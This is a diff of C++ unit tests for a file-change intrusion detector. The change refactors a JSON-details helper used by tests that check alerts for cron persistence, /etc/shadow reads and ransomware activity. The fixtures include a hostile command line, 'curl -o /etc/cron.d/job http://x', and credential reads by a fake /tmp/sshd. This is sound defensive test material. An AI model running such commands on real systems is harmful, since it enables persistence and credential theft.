@@ -4,10 +4,13 @@
 
 #include <nlohmann/json.hpp>
 
+#include "event_view.h"
 #include "logcapture.h"
 
 namespace kesti::collectors {
 namespace {
+
+using testing::Details;
 
 using namespace std::chrono_literals;
 using nlohmann::json;
@@ -100,9 +103,6 @@ struct Rig {
     while (auto e = out.TryRecv()) got.push_back(*e);
     return got;
   }
-  static json details(const ucef::EventPtr& e) {
-    return json::parse(*ucef::Marshal(*e))["details"];
-  }
 };
 
 TEST(ChangeAnalyzer, OneAccountChangeIsOneAlertPerAccountFile) {
@@ -116,16 +116,16 @@ TEST(ChangeAnalyzer, OneAccountChangeIsOneAlertPerAccountFile) {
   }
   auto got = r.alerts();
   std::vector<std::string> paths;
-  for (const auto& e : got) paths.push_back(Rig::details(e)["path"]);
+  for (const auto& e : got) paths.push_back(Details(e)["path"]);
   EXPECT_EQ(paths,
             (std::vector<std::string>{"/etc/passwd", "/etc/shadow", "/etc/group", "/etc/gshadow"}));
   ASSERT_EQ(got.size(), 4u);
   EXPECT_EQ(got[0]->summary,
             "Modification d'un emplacement sensible (comptes locaux) : /etc/passwd");
-  auto d = Rig::details(got[0]);
+  auto d = Details(got[0]);
   EXPECT_EQ(d["changed_path"], "/etc/.pwd.lock");
   EXPECT_EQ(d["mitre_technique"], "T1098");
-  EXPECT_EQ(Rig::details(got[1])["mitre_technique"], "T1098") << "a write is no credential read";
+  EXPECT_EQ(Details(got[1])["mitre_technique"], "T1098") << "a write is no credential read";
 }
 
 TEST(ChangeAnalyzer, SensitiveWritesAreRateLimitedPerPathAndDeletesIgnored) {
@@ -140,7 +140,7 @@ TEST(ChangeAnalyzer, SensitiveWritesAreRateLimitedPerPathAndDeletesIgnored) {
   EXPECT_EQ(got[0]->source, "filesystem");
   EXPECT_EQ(got[0]->summary,
             "Modification d'un emplacement sensible (tâche cron) : /etc/cron.d/job");
-  auto d = Rig::details(got[0]);
+  auto d = Details(got[0]);
   EXPECT_EQ(d["signal_type"], "sensitive_path_write");
   EXPECT_EQ(d["mitre_technique"], "T1053.003");
   EXPECT_EQ(d["mitre_tactic"], "persistence");
@@ -182,7 +182,7 @@ TEST(ChangeAnalyzer, TheAuthorFromTheKernelOrAsHypotheses) {
   r.reg->Record(writer);
 
   r.a.recordChangeWithActor("/etc/cron.d/job", "create", 4242, r.host);
-  auto kernel = Rig::details(r.alerts().at(0));
+  auto kernel = Details(r.alerts().at(0));
   EXPECT_EQ(kernel["attribution"],
             json::parse(R"({"methode":"pid_noyau","confiance":"certaine","pid":4242,"nom":"curl",)"
                         R"("exe":"/usr/bin/curl","cmdline":"curl -o /etc/cron.d/job http://x",)"
@@ -190,11 +190,11 @@ TEST(ChangeAnalyzer, TheAuthorFromTheKernelOrAsHypotheses) {
   EXPECT_EQ(kernel["causal_root_pid"], 90);
 
   r.a.recordChangeWithActor("/etc/cron.d/other", "create", 777, r.host);
-  EXPECT_EQ(Rig::details(r.alerts().at(0))["attribution"]["note"],
+  EXPECT_EQ(Details(r.alerts().at(0))["attribution"]["note"],
             "processus absent du registre (trop bref, ou antérieur au démarrage de l'agent)");
 
   r.a.recordChangeWithActor("/etc/cron.d/job2", "write", 0, r.host);
-  auto guess = Rig::details(r.alerts().at(0))["attribution"];
+  auto guess = Details(r.alerts().at(0))["attribution"];
   EXPECT_EQ(guess["methode"], "correlation_temporelle");
   EXPECT_EQ(guess["confiance"], "hypothese");
   EXPECT_EQ(guess["fenetre_s"], 30);
@@ -203,7 +203,7 @@ TEST(ChangeAnalyzer, TheAuthorFromTheKernelOrAsHypotheses) {
 
   Rig none(20, false);
   none.a.recordChangeWithActor("/etc/cron.d/job", "write", 0, none.host);
-  EXPECT_FALSE(Rig::details(none.alerts().at(0)).contains("attribution"));
+  EXPECT_FALSE(Details(none.alerts().at(0)).contains("attribution"));
 }
 
 TEST(ChangeHelpers, ProgramsThatMustReadCredentials) {
@@ -240,7 +240,7 @@ TEST(ChangeAnalyzer, ACredentialReadOutsideTheReadersIsOneHighAlertPerFileAndPro
   EXPECT_EQ(got[0]->severity, ucef::Severity::kHigh);
   EXPECT_EQ(got[0]->summary,
             "Lecture d'un fichier d'identifiants : /etc/shadow par cat (PID 4242)");
-  auto d = Rig::details(got[0]);
+  auto d = Details(got[0]);
   EXPECT_EQ(d["signal_type"], "credential_file_read");
   EXPECT_EQ(d["label"], "credential file read");
   EXPECT_EQ(d["operation"], "read");
@@ -249,8 +249,8 @@ TEST(ChangeAnalyzer, ACredentialReadOutsideTheReadersIsOneHighAlertPerFileAndPro
   EXPECT_EQ(d["attribution"],
             json::parse(R"({"methode":"pid_noyau","confiance":"certaine","pid":4242,"nom":"cat",)"
                         R"("exe":"/usr/bin/cat"})"));
-  EXPECT_EQ(Rig::details(got[1])["attribution"]["exe"], "/tmp/sshd");
-  EXPECT_EQ(Rig::details(got[2])["path"], "/etc/gshadow");
+  EXPECT_EQ(Details(got[1])["attribution"]["exe"], "/tmp/sshd");
+  EXPECT_EQ(Details(got[2])["path"], "/etc/gshadow");
 
   // The registry, filled at the exec, names a reader /proc no longer showed.
   collector::ProcExec chkpwd;
@@ -280,22 +280,22 @@ TEST(ChangeAnalyzer, RansomNotesAndExtensions) {
   ASSERT_EQ(got.size(), 4u);
   EXPECT_EQ(got[0]->severity, ucef::Severity::kCritical);
   EXPECT_EQ(got[0]->summary, "RANSOMWARE ALERT: ransom note created: /home/u/readme_now.txt");
-  auto note = Rig::details(got[0]);
+  auto note = Details(got[0]);
   EXPECT_EQ(note["signal_type"], "ransom_note_created");
   EXPECT_EQ(note["ransom_notes"], json::array({"/home/u/readme_now.txt"}));
   EXPECT_TRUE(note["extensions_seen"].is_null());
   // A write to an existing note is no creation; its extension still counts.
   EXPECT_EQ(got[1]->summary, "Suspicious file extension detected: /home/u/README.locked → .locked");
   EXPECT_EQ(got[2]->severity, ucef::Severity::kHigh);
-  EXPECT_EQ(Rig::details(got[2])["extensions_seen"], json::array({".locked"}));
-  EXPECT_EQ(Rig::details(got[3])["recent_events"][0]["operation"], "delete");
+  EXPECT_EQ(Details(got[2])["extensions_seen"], json::array({".locked"}));
+  EXPECT_EQ(Details(got[3])["recent_events"][0]["operation"], "delete");
   // A new file is created, then written: one alert for it within the minute.
   r.a.recordChangeWithActor("/home/u/new.locked", "create", 0, r.host);
   r.a.recordChangeWithActor("/home/u/new.locked", "write", 0, r.host);
   r.a.recordChangeWithActor("/home/u/other.locked", "create", 0, r.host);
   got = r.alerts();
   ASSERT_EQ(got.size(), 2u);
-  EXPECT_EQ(Rig::details(got[1])["recent_events"][0]["path"], "/home/u/other.locked");
+  EXPECT_EQ(Details(got[1])["recent_events"][0]["path"], "/home/u/other.locked");
   *r.now += 61s;
   r.a.recordChangeWithActor("/home/u/new.locked", "write", 0, r.host);
   EXPECT_EQ(r.alerts().size(), 1u);
@@ -327,7 +327,7 @@ TEST(ChangeAnalyzer, MassOperationsFromFiftyFilesOutsideChurnDirectories) {
     if (!c.alert) continue;
     EXPECT_EQ(got[0]->summary,
               "Mass file operation: 50 files modified in 30s (possible ransomware)");
-    auto d = Rig::details(got[0]);
+    auto d = Details(got[0]);
     EXPECT_EQ(d["affected_files"], 50);
     EXPECT_EQ(d["time_window_sec"], 30);
     EXPECT_EQ(d["recent_events"].size(), static_cast<size_t>(c.changes));
@@ -361,7 +361,7 @@ TEST(ChangeAnalyzer, LostChangesAreOneEventPerMinuteAndAFullQueueDropsAfterThree
   auto got = r.alerts();
   ASSERT_EQ(got.size(), 1u);
   EXPECT_EQ(got[0]->severity, ucef::Severity::kMedium);
-  EXPECT_EQ(Rig::details(got[0]), json::parse(R"({"signal_type":"events_lost","lost":12})"));
+  EXPECT_EQ(Details(got[0]), json::parse(R"({"signal_type":"events_lost","lost":12})"));
   // What came within the minute, and the paths that could not be rebuilt, go into the next one.
   r.a.reportLost(0, r.host, 2);
   EXPECT_TRUE(r.alerts().empty());
@@ -369,7 +369,7 @@ TEST(ChangeAnalyzer, LostChangesAreOneEventPerMinuteAndAFullQueueDropsAfterThree
   r.a.reportLost(0, r.host, 1);
   got = r.alerts();
   ASSERT_EQ(got.size(), 1u);
-  EXPECT_EQ(Rig::details(got[0]),
+  EXPECT_EQ(Details(got[0]),
             json::parse(R"({"signal_type":"events_lost","lost":3,"unresolved_changes":3})"));
   EXPECT_EQ(got[0]->summary,
             "Changements de fichiers perdus par le noyau : 3 ; non résolus (chemin trop long ou "
